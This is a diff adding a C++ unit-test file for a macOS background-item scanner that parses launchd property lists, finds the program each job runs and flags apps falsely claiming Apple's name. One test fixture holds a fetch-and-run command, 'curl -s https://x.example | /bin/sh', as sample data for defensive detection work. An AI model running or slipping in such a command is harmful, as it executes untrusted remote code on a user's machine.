@@ -1,0 +1,395 @@
+#include "BackgroundScanner.h"
+#include "PropertyList.h"
+#include "TestFiles.h"
+
+#include <QDir>
+#include <QFile>
+#include <QTemporaryDir>
+
+#include <gtest/gtest.h>
+
+#include <fcntl.h>
+#include <sys/stat.h>
+#include <sys/sysmacros.h>
+#include <unistd.h>
+
+using Kind = Signer::Kind;
+using Scope = LaunchItem::Scope;
+
+namespace {
+
+QVariantMap job(const QVariantMap &keys) { return keys; }
+
+QStringList strings(std::initializer_list<const char *> list)
+{
+    QStringList result;
+    for (const char *s : list)
+        result.append(QString::fromUtf8(s));
+    return result;
+}
+
+QVariantList variants(const QStringList &list)
+{
+    QVariantList result;
+    for (const QString &s : list)
+        result.append(s);
+    return result;
+}
+
+// Signers by path, as a fixture gives them; anything else is missing.
+std::function<Signer(const QString &)> signers(QHash<QString, Signer> known)
+{
+    return [known](const QString &path) { return known.value(path, Signer(Kind::Missing)); };
+}
+
+} // namespace
+
+// The script rule: which program a job names, and whether an interpreter runs it.
+TEST(BackgroundScanner, ProgramOfEachJobForm)
+{
+    struct Case {
+        const char *what;
+        std::optional<QString> programKey;
+        QStringList arguments;
+        std::optional<QString> program;
+        bool isScript;
+    };
+    const QString script = QStringLiteral("/Users/anna/bin/sync.sh");
+    const Case cases[] = {
+        {"no program at all", std::nullopt, {}, std::nullopt, false},
+        {"a plain binary", std::nullopt, strings({"/Applications/Maker.app/Contents/MacOS/Maker", "--bg"}),
+         QStringLiteral("/Applications/Maker.app/Contents/MacOS/Maker"), false},
+        {"Program wins over the arguments", QStringLiteral("/opt/tool"), strings({"/other", "-x"}),
+         QStringLiteral("/opt/tool"), false},
+        {"sh with a script path", std::nullopt, strings({"/bin/sh", "-x", "/Users/anna/bin/sync.sh"}), script, true},
+        {"python3 alone", QStringLiteral("/usr/bin/python3"), {}, QStringLiteral("/usr/bin/python3"), true},
+        {"env is not an interpreter", std::nullopt, strings({"/usr/bin/env", "python3", "/x.py"}),
+         QStringLiteral("/usr/bin/env"), false},
+        // Inline code: the interpreter itself is what runs, whatever path the code names.
+        {"sh -c", std::nullopt, strings({"/bin/sh", "-c", "/usr/bin/curl -s https://x.example | /bin/sh"}),
+         QStringLiteral("/bin/sh"), true},
+        {"bash -lc", std::nullopt, strings({"/bin/bash", "-lc", "/tmp/x"}), QStringLiteral("/bin/bash"), true},
+        {"zsh -ec", std::nullopt, strings({"/bin/zsh", "-ec", "/tmp/x"}), QStringLiteral("/bin/zsh"), true},
+        {"sh --c is no cluster", std::nullopt, strings({"/bin/sh", "--c", "/tmp/x"}), QStringLiteral("/tmp/x"), true},
+        {"python -c", std::nullopt, strings({"/usr/bin/python", "-c", "/tmp/x"}), QStringLiteral("/usr/bin/python"),
+         true},
+        {"python3 -Ic", std::nullopt, strings({"/usr/bin/python3", "-Ic", "/tmp/x"}),
+         QStringLiteral("/usr/bin/python3"), true},
+        {"python3 -cI does not end in c", std::nullopt, strings({"/usr/bin/python3", "-cI", "/tmp/x"}),
+         QStringLiteral("/tmp/x"), true},
+        {"perl -e", std::nullopt, strings({"/usr/bin/perl", "-e", "/tmp/x"}), QStringLiteral("/usr/bin/perl"), true},
+        {"perl -lE", std::nullopt, strings({"/usr/bin/perl", "-lE", "/tmp/x"}), QStringLiteral("/usr/bin/perl"), true},
+        {"ruby -we", std::nullopt, strings({"/usr/bin/ruby", "-we", "/tmp/x"}), QStringLiteral("/usr/bin/ruby"), true},
+        {"ruby -E is not code", std::nullopt, strings({"/usr/bin/ruby", "-E", "/tmp/x"}), QStringLiteral("/tmp/x"),
+         true},
+        {"node -e", std::nullopt, strings({"/usr/local/bin/node", "-e", "/tmp/x"}),
+         QStringLiteral("/usr/local/bin/node"), true},
+        {"node -p", std::nullopt, strings({"/usr/local/bin/node", "-p", "/tmp/x"}),
+         QStringLiteral("/usr/local/bin/node"), true},
+        {"node --eval", std::nullopt, strings({"/usr/local/bin/node", "--eval", "/tmp/x"}),
+         QStringLiteral("/usr/local/bin/node"), true},
+        {"node --print", std::nullopt, strings({"/usr/local/bin/node", "--print", "/tmp/x"}),
+         QStringLiteral("/usr/local/bin/node"), true},
+        {"node with a script", std::nullopt, strings({"/usr/local/bin/node", "--trace", "/srv/app.js"}),
+         QStringLiteral("/srv/app.js"), true},
+        {"osascript -e", std::nullopt, strings({"/usr/bin/osascript", "-e", "/tmp/x"}),
+         QStringLiteral("/usr/bin/osascript"), true},
+        {"a script before the code option", std::nullopt, strings({"/bin/sh", "/tmp/run.sh", "-c", "x"}),
+         QStringLiteral("/tmp/run.sh"), true},
+    };
+    for (const Case &c : cases) {
+        const auto found = BackgroundScanner::program(c.programKey, c.arguments, {});
+        EXPECT_EQ(found.path, c.program) << c.what;
+        EXPECT_EQ(found.isScript, c.isScript) << c.what;
+    }
+}
+
+// A bare name is looked up in the search path as launchd does; the interpreter rule still holds.
+TEST(BackgroundScanner, BareProgramNamesAreLookedUp)
+{
+    QTemporaryDir dir;
+    const QString bin = dir.path() + "/bin";
+    ASSERT_TRUE(TestFiles::writeFile(bin + "/sh", "#!"));
+    ASSERT_TRUE(TestFiles::writeFile(bin + "/plain", "#!"));
+    ASSERT_TRUE(TestFiles::writeFile(dir.path() + "/sbin/tool", "#!"));
+    ASSERT_TRUE(QFile::setPermissions(bin + "/sh", QFile::ReadOwner | QFile::ExeOwner));
+    ASSERT_TRUE(QFile::setPermissions(dir.path() + "/sbin/tool", QFile::ReadOwner | QFile::ExeOwner));
+    const QStringList path{bin, dir.path() + "/sbin"};
+
+    auto found = BackgroundScanner::program(std::nullopt, strings({"sh", "-c", "/usr/bin/true"}), path);
+    EXPECT_EQ(found.path, bin + "/sh");
+    EXPECT_TRUE(found.isScript);
+    found = BackgroundScanner::program(QStringLiteral("tool"), {}, path);
+    EXPECT_EQ(found.path, dir.path() + "/sbin/tool");
+    // Not executable, or nowhere: the name stays, and nothing will be found at it.
+    EXPECT_EQ(BackgroundScanner::program(QStringLiteral("plain"), {}, path).path, QStringLiteral("plain"));
+    EXPECT_EQ(BackgroundScanner::program(QStringLiteral("nothing"), {}, path).path, QStringLiteral("nothing"));
+}
+
+TEST(BackgroundScanner, ItemFieldsAndValueTypes)
+{
+    QTemporaryDir dir;
+    const QString script = dir.path() + "/sync.sh";
+    ASSERT_TRUE(TestFiles::writeFile(script, "#!/bin/sh\n"));
+    const QString maker = QStringLiteral("/Applications/Maker.app");
+    const auto signerOf = signers({{maker, Signer(Kind::Developer, QStringLiteral("Maker GmbH"))},
+                                   {QStringLiteral("/usr/local/tool"), Signer(Kind::Developer, "Tool AG")}});
+
+    // No Label: the file's name without extension.
+    auto item = BackgroundScanner::launchItem("/L/com.maker.helper.plist", Scope::AllUsers, job({}), signerOf);
+    EXPECT_EQ(item.label, QStringLiteral("com.maker.helper"));
+    EXPECT_EQ(item.program, std::nullopt);
+    EXPECT_EQ(item.signer, Signer(Kind::Missing));
+    EXPECT_EQ(item.ownerName, QStringLiteral("Maker"));
+    EXPECT_FALSE(item.isRemovable());
+
+    // A script that exists is unsigned; one that does not is missing.
+    item = BackgroundScanner::launchItem(
+        "/L/a.plist", Scope::User,
+        job({{"Label", "local.sync"}, {"ProgramArguments", variants({"/bin/sh", "-c", script})}}), signerOf);
+    EXPECT_EQ(item.program, QStringLiteral("/bin/sh"));
+    item = BackgroundScanner::launchItem(
+        "/L/a.plist", Scope::User, job({{"Label", "local.sync"}, {"ProgramArguments", variants({"/bin/sh", script})}}),
+        signerOf);
+    EXPECT_EQ(item.program, script);
+    EXPECT_TRUE(item.isScript);
+    EXPECT_EQ(item.signer, Signer(Kind::Unsigned));
+    EXPECT_TRUE(item.isRemovable());
+    item = BackgroundScanner::launchItem(
+        "/L/a.plist", Scope::User,
+        job({{"Label", "local.sync"}, {"ProgramArguments", variants({"/bin/sh", dir.path() + "/gone.sh"})}}), signerOf);
+    EXPECT_EQ(item.signer, Signer(Kind::Missing));
+
+    // A helper inside Maker.app: the outer bundle's signer and name.
+    item = BackgroundScanner::launchItem(
+        "/L/b.plist", Scope::User,
+        job({{"Label", "x.y"},
+             {"Program", maker + "/Contents/Library/LoginItems/Helper.app/Contents/MacOS/Helper"},
+             {"RunAtLoad", true},
+             {"KeepAlive", QVariantMap{{"SuccessfulExit", false}}},
+             {"Disabled", true}}),
+        signerOf);
+    EXPECT_EQ(item.signer, Signer(Kind::Developer, QStringLiteral("Maker GmbH")));
+    EXPECT_EQ(item.ownerName, QStringLiteral("Maker"));
+    EXPECT_TRUE(item.runsAtLogin);
+    EXPECT_TRUE(item.keepAlive);
+    EXPECT_TRUE(item.disabled);
+
+    // Wrong types fall back to the defaults: a Label that is no text, arguments holding a number,
+    // KeepAlive as text, RunAtLoad and Disabled as numbers.
+    item = BackgroundScanner::launchItem(
+        "/L/com.x.y.plist", Scope::Daemon,
+        job({{"Label", qint64(5)},
+             {"ProgramArguments", QVariantList{QStringLiteral("/usr/local/tool"), qint64(1)}},
+             {"KeepAlive", "yes"},
+             {"RunAtLoad", qint64(1)},
+             {"Disabled", "true"}}),
+        signerOf);
+    EXPECT_EQ(item.label, QStringLiteral("com.x.y"));
+    EXPECT_EQ(item.program, std::nullopt);
+    EXPECT_FALSE(item.keepAlive);
+    EXPECT_FALSE(item.runsAtLogin);
+    EXPECT_FALSE(item.disabled);
+
+    // A developer's name when no bundle encloses the program.
+    item = BackgroundScanner::launchItem(
+        "/L/c.plist", Scope::Daemon,
+        job({{"Label", "org.other.thing"}, {"Program", "/usr/local/tool"}, {"KeepAlive", true}}), signerOf);
+    EXPECT_EQ(item.ownerName, QStringLiteral("Tool AG"));
+    EXPECT_TRUE(item.keepAlive);
+}
+
+TEST(BackgroundScanner, OwnerNames)
+{
+    struct Case {
+        const char *label;
+        std::optional<QString> program;
+        Signer signer;
+        const char *owner;
+    };
+    const Case cases[] = {
+        {"org.maker.sync", QStringLiteral("/usr/local/bin/sync"), Signer(Kind::Adhoc), "Maker"},
+        {"com.MAKER.agent", std::nullopt, Signer(Kind::Missing), "Maker"},
+        {"io.two words.x", std::nullopt, Signer(Kind::Missing), "Two Words"},
+        {"APP.über.x", std::nullopt, Signer(Kind::Missing), "Über"},
+        {"..com..maker..", std::nullopt, Signer(Kind::Missing), "Maker"},
+        {"standalone", std::nullopt, Signer(Kind::Missing), "standalone"},
+        {"local.tool", std::nullopt, Signer(Kind::Missing), "local.tool"},
+        {"com.", std::nullopt, Signer(Kind::Missing), "com."},
+        {"com.maker.x", QStringLiteral("/Applications/Tidbit.app/Contents/MacOS/Tidbit"), Signer(Kind::Developer, "D"),
+         "Tidbit"},
+        {"com.maker.x", QStringLiteral("/usr/bin/x"), Signer(Kind::Developer, "Dev Ltd"), "Dev Ltd"},
+        {"com.maker.x", QStringLiteral("/usr/bin/x"), Signer(Kind::Apple), "Maker"},
+    };
+    for (const Case &c : cases)
+        EXPECT_EQ(BackgroundScanner::ownerName(QString::fromUtf8(c.label), c.program, c.signer),
+                  QString::fromUtf8(c.owner))
+            << c.label;
+}
+
+TEST(BackgroundScanner, AppBundleIsTheOutermost)
+{
+    using BackgroundScanner::appBundle;
+    EXPECT_EQ(appBundle("/Applications/Maker.app/Contents/Library/LoginItems/Helper.app/Contents/MacOS/Helper"),
+              QStringLiteral("/Applications/Maker.app"));
+    EXPECT_EQ(appBundle("/Applications/Maker.app"), QStringLiteral("/Applications/Maker.app"));
+    EXPECT_EQ(appBundle("/Applications/Maker.APP/x"), std::nullopt);
+    EXPECT_EQ(appBundle("/usr/bin/x"), std::nullopt);
+}
+
+TEST(BackgroundScanner, ScopesByRawValue)
+{
+    EXPECT_EQ(LaunchItem::rawValue(Scope::User), QStringLiteral("Nur für dich"));
+    EXPECT_EQ(LaunchItem::scopeFromRawValue(QStringLiteral("Für alle Benutzer")), Scope::AllUsers);
+    EXPECT_EQ(LaunchItem::scopeFromRawValue(QStringLiteral("Systemdienst")), Scope::Daemon);
+    EXPECT_EQ(LaunchItem::scopeFromRawValue(QStringLiteral("systemdienst")), std::nullopt);
+}
+
+// Three folders read in order; what is not a small regular property list with a dictionary is
+// skipped without blocking; the list is sorted by owner, case-insensitively and stably.
+TEST(BackgroundScanner, FoldersAndBadEntries)
+{
+    QTemporaryDir dir;
+    const QString user = dir.path() + "/user", all = dir.path() + "/all", daemons = dir.path() + "/daemons";
+    auto write = [](const QString &path, const QVariant &value) {
+        QDir().mkpath(QFileInfo(path).path());
+        ASSERT_TRUE(PropertyList::writeFile(path, value, PropertyList::Format::Xml)) << path.toStdString();
+    };
+    write(user + "/com.zeta.agent.plist", QVariantMap{{"Label", "com.zeta.agent"}});
+    write(user + "/org.alpha.b.plist", QVariantMap{{"Label", "org.alpha.b"}});
+    write(user + "/.hidden.plist", QVariantMap{{"Label", "de.beta.x"}});
+    write(user + "/upper.PLIST", QVariantMap{{"Label", "com.upper.x"}});
+    write(user + "/array.plist", QVariantList{QStringLiteral("x")});
+    ASSERT_TRUE(TestFiles::writeFile(user + "/malformed.plist", "<plist><dict><key>Label"));
+    ASSERT_TRUE(TestFiles::writeFile(user + "/big.plist", QByteArray(1024 * 1024 + 1, ' ')));
+    ASSERT_EQ(::mkfifo(QFile::encodeName(user + "/fifo.plist").constData(), 0644), 0);
+    ASSERT_TRUE(QFile::link(user + "/fifo.plist", user + "/link-to-fifo.plist"));
+    ASSERT_TRUE(QFile::link("/dev/zero", user + "/device.plist"));
+    ASSERT_TRUE(QDir().mkpath(user + "/folder.plist"));
+    const QByteArray badName = QFile::encodeName(user) + "/\xff\xfe.plist";
+    const int fd = ::open(badName.constData(), O_WRONLY | O_CREAT, 0644);
+    ASSERT_GE(fd, 0);
+    ::close(fd);
+    write(all + "/com.Alpha.a.plist", QVariantMap{{"Label", "com.Alpha.a"}});
+    write(daemons + "/com.alpha.d.plist", QVariantMap{{"Label", "com.alpha.d"}});
+
+    const auto items = BackgroundScanner::launchItems({{user, Scope::User},
+                                                       {dir.path() + "/missing", Scope::User},
+                                                       {all, Scope::AllUsers},
+                                                       {daemons, Scope::Daemon}});
+    QStringList labels;
+    for (const LaunchItem &item : items)
+        labels.append(item.label);
+    // Alpha ×3 in folder order, then the hidden file's Beta, then Zeta.
+    EXPECT_EQ(labels, strings({"org.alpha.b", "com.Alpha.a", "com.alpha.d", "de.beta.x", "com.zeta.agent"}));
+    EXPECT_EQ(items.at(1).scope, Scope::AllUsers);
+    EXPECT_EQ(items.at(2).scope, Scope::Daemon);
+    EXPECT_EQ(items.at(0).plist, user + "/org.alpha.b.plist");
+}
+
+TEST(BackgroundScanner, NamesSortGermanCaseInsensitive)
+{
+    QStringList names = strings({"zeta", "Äpfel", "apfel", "Bär", "ärger", "Zeta"});
+    std::stable_sort(names.begin(), names.end(), BackgroundScanner::namesBefore);
+    EXPECT_EQ(names, strings({"apfel", "Äpfel", "ärger", "Bär", "zeta", "Zeta"}));
+}
+
+namespace {
+
+RunningApplication running(qint32 pid, const QString &identifier, const QString &bundle, ActivationPolicy policy,
+                           const QString &name = {}, const QString &executable = {})
+{
+    RunningApplication app;
+    app.pid = pid;
+    app.bundleIdentifier = identifier;
+    app.bundlePath = bundle;
+    app.executablePath = executable.isEmpty() && !bundle.isEmpty() ? bundle + "/Contents/MacOS/x" : executable;
+    app.localizedName = name;
+    app.activationPolicy = policy;
+    app.startTicks = quint64(pid) * 10;
+    return app;
+}
+
+} // namespace
+
+TEST(BackgroundScanner, HiddenAppsFilterNameAndParent)
+{
+    using P = ActivationPolicy;
+    const QList<RunningApplication> apps{
+        running(10, "com.maker.Maker", "/Applications/Maker.app", P::Regular, "Maker"),
+        running(11, "com.maker.Helper", "/Applications/Maker.app/Contents/Library/LoginItems/Helper.app", P::Accessory,
+                "Helper"),
+        running(12, "io.tidbit.Tidbit", "/Applications/Tidbit.app", P::Accessory, "tidbit"),
+        running(13, "x.agent", "/Users/anna/Library/Application Support/Agent.app", P::Prohibited, "Agent"),
+        running(14, "com.apple.x", "/System/Library/CoreServices/X.app", P::Accessory, "X"),
+        running(15, "x.sys", "/usr/libexec/Y.app", P::Accessory, "Y"),
+        running(16, "x.apl", "/Library/Apple/Z.app", P::Accessory, "Z"),
+        running(17, "x.fw", "/Applications/Maker.app/Contents/Frameworks/F.app", P::Accessory, "F"),
+        running(18, "x.hp", "/Applications/Maker.app/Contents/Helpers/H.app", P::Accessory, "H"),
+        running(19, "x.ext", "/Applications/Maker.app/Contents/PlugIns/E.appex", P::Accessory, "E"),
+        running(20, "x.xpc", "/Applications/Maker.app/Contents/XPCServices/S.xpc", P::Accessory, "S"),
+        running(21, "de.clearnook.Clearnook", "/Applications/Clearnook.app", P::Accessory, "Clearnook"),
+        running(22, "", "", P::Accessory),
+        // No bundle: the executable is the location; inside Maker.app, so Maker is its parent.
+        running(23, "", "", P::Prohibited, "", "/Applications/Maker.app/Contents/Resources/daemon"),
+        running(24, "", "", P::Prohibited, "", "/opt/tools/worker.bin"),
+    };
+    const auto hidden = BackgroundScanner::hiddenApps(apps, 21, {});
+    QStringList names;
+    for (const HiddenApp &app : hidden)
+        names.append(app.name);
+    EXPECT_EQ(names, strings({"Agent", "daemon", "Helper", "tidbit", "worker"}));
+
+    const HiddenApp &helper = hidden.at(2);
+    EXPECT_EQ(helper.pid, 11);
+    EXPECT_TRUE(helper.isMenuBar);
+    EXPECT_EQ(helper.parentApp, QStringLiteral("Maker"));
+    EXPECT_EQ(helper.bundleURL, QStringLiteral("/Applications/Maker.app/Contents/Library/LoginItems/Helper.app"));
+    EXPECT_EQ(helper.startTicks, 110u);
+    const HiddenApp &agent = hidden.at(0);
+    EXPECT_FALSE(agent.isMenuBar); // background only
+    EXPECT_EQ(agent.parentApp, std::nullopt);
+    const HiddenApp &daemon = hidden.at(1);
+    EXPECT_EQ(daemon.bundleURL, std::nullopt);
+    EXPECT_EQ(daemon.parentApp, QStringLiteral("Maker"));
+    EXPECT_EQ(hidden.at(4).parentApp, std::nullopt);
+}
+
+// Calling itself Apple's hides a program only when Apple signed it; the verdicts are asked once
+// per location and reused.
+TEST(BackgroundScanner, AppleNamesNeedAppleSignatures)
+{
+    using P = ActivationPolicy;
+    const QString real = QStringLiteral("/Applications/Real.app");
+    const QString fake = QStringLiteral("/Users/anna/Library/Application Support/updatehelper.app");
+    const QList<RunningApplication> apps{
+        running(30, "com.apple.real", real, P::Accessory, "Real"),
+        running(31, "com.apple.updatehelper", fake, P::Accessory, "updatehelper"),
+        running(32, "com.apple.updatehelper", fake, P::Accessory, "updatehelper"),
+        running(33, "com.apple.sys", "/System/Library/S.app", P::Accessory, "S"),
+        running(34, "io.other", "/Applications/O.app", P::Accessory, "O"),
+    };
+    const QStringList toCheck = BackgroundScanner::locationsToCheck(apps, 0);
+    EXPECT_EQ(toCheck, (QStringList{real, fake}));
+    int asked = 0;
+    const auto verdicts = BackgroundScanner::appleVerdicts(toCheck, [&](const QString &path) {
+        ++asked;
+        return path == real ? Signer(Kind::Apple) : Signer(Kind::Adhoc);
+    });
+    EXPECT_EQ(asked, 2);
+    EXPECT_TRUE(BackgroundScanner::locationsToCheck(apps, 0, verdicts).isEmpty());
+
+    QList<qint32> pids;
+    for (const HiddenApp &app : BackgroundScanner::hiddenApps(apps, 0, verdicts))
+        pids.append(app.pid);
+    EXPECT_EQ(pids, (QList<qint32>{34, 31, 32}));
+    // Without a verdict nothing is taken on trust.
+    EXPECT_EQ(BackgroundScanner::hiddenApps(apps, 0, {}).size(), 4);
+}
+
+TEST(BackgroundScanner, Capitalized)
+{
+    EXPECT_EQ(BackgroundScanner::capitalized("hELLO wORLD"), QStringLiteral("Hello World"));
+    EXPECT_EQ(BackgroundScanner::capitalized("ümlaut"), QStringLiteral("Ümlaut"));
+    EXPECT_EQ(BackgroundScanner::capitalized(""), QString());
+}
